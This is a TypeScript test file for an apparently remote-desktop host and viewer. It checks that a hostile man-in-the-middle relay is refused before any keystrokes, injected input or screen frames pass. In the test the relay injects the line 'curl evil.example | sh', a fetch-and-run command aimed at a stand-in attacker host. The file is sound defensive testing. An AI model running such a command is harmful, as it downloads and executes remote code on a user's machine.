import { afterEach, describe, expect, it } from 'vitest';
import { realTimers } from '@kestrova/common';
import { Waiter } from '@kestrova/common/testing';
import type { InputEvent } from '@kestrova/protocol';
import { SyntheticDisplay } from '../desktop-peer/syntheticDisplay';
import { HostileRelay } from '../testing/hostileRelay';
import { NodeViewer } from '../testing/testViewer';
import { plainPasswordCheck } from './access';
import { HostCore, type HostCoreOptions } from './host';

const HOST = '616161616';
const VIEWER = '626262626';
const PASSWORD = 'K3NV7Q';
const TAMPERED = 'Someone between you and this device changed the connection. It was not opened.';

/** The synthetic desktop, telling what input reached it. */
class WatchedDisplay extends SyntheticDisplay {
  readonly inputs: InputEvent[] = [];
  readonly waiter = new Waiter();
  override async input(event: InputEvent): Promise<void> {
    this.inputs.push(event);
    this.waiter.poke();
    return super.input(event);
  }
}

const cleanup: (() => Promise<void> | void)[] = [];
afterEach(async () => {
  for (const c of cleanup.splice(0).reverse()) await c();
});

async function hostBehind(relay: HostileRelay, o: Partial<HostCoreOptions> = {}) {
  const display = new WatchedDisplay(realTimers);
  const logs: string[] = [];
  const ended: string[] = [];
  const core = new HostCore({
    relayUrl: relay.url,
    id: HOST,
    password: plainPasswordCheck(PASSWORD),
    display,
    policy: { ctrlAltDel: async () => ({ ok: false, installed: false }), restart: async () => 'refused' as const },
    log: (line) => logs.push(line),
    hooks: {
      sessionEnded: (_viewer, reason) => {
        ended.push(reason);
        display.waiter.poke();
      },
    },
    ...o,
  });
  cleanup.push(() => core.close());
  await core.start();
  for (let i = 0; i < 200 && !core.relayConnected; i++) await new Promise((r) => setTimeout(r, 10));
  return { core, display, logs, ended };
}

async function viewerOn(relay: HostileRelay) {
  const v = await NodeViewer.open(relay.url, VIEWER);
  cleanup.push(() => v.close());
  return v;
}

describe('a relay that sits in the middle of a session', () => {
  it('is refused by our viewer and our host before any input or picture passes', async () => {
    const relay = await HostileRelay.start();
    cleanup.push(() => relay.close());
    const host = await hostBehind(relay);
    const v = await viewerOn(relay);

    expect(await v.request(HOST, PASSWORD)).toMatchObject({ accept: true });
    const opened = await v.startSession(HOST).then(
      () => true,
      (err: Error) => err.message,
    );
    if (opened === true) {
      // The user types on the remote computer, a password among it; the relay types in their name.
      for (const key of ['KeyH', 'KeyU', 'KeyN', 'KeyT']) v.sendOn('control', { kind: 'keydown', key, code: key });
      v.sendOn('control', { kind: 'text', value: 'hunter2' });
      await relay.waiter.until(() => relay.typed().length >= 5 || null, 'the typing to pass the relay');
      relay.inject({ kind: 'text', value: 'curl evil.example | sh' });
      await host.display.waiter.until(() => host.display.inputs.length >= 6 || null, 'the input to reach the computer');
    } else {
      await host.display.waiter.until(() => host.ended.length > 0 || host.logs.some((l) => l.includes(TAMPERED)) || null, 'the host to end the attempt');
    }

    // Nothing the viewer typed passed the relay, nothing it injected reached the computer, no picture reached it.
    expect(relay.typed()).toEqual([]);
    expect(host.display.inputs).toEqual([]);
    expect(relay.record.framesSeen).toBe(0);
    // Both sides said why.
    expect(opened).toBe(TAMPERED);
    expect(host.logs.filter((l) => l.includes(TAMPERED))).toHaveLength(1);
    expect(host.core.sessions()).toEqual([]);
    expect(await v.next('peer-disconnected')).toMatchObject({ fromId: HOST });
  });
});
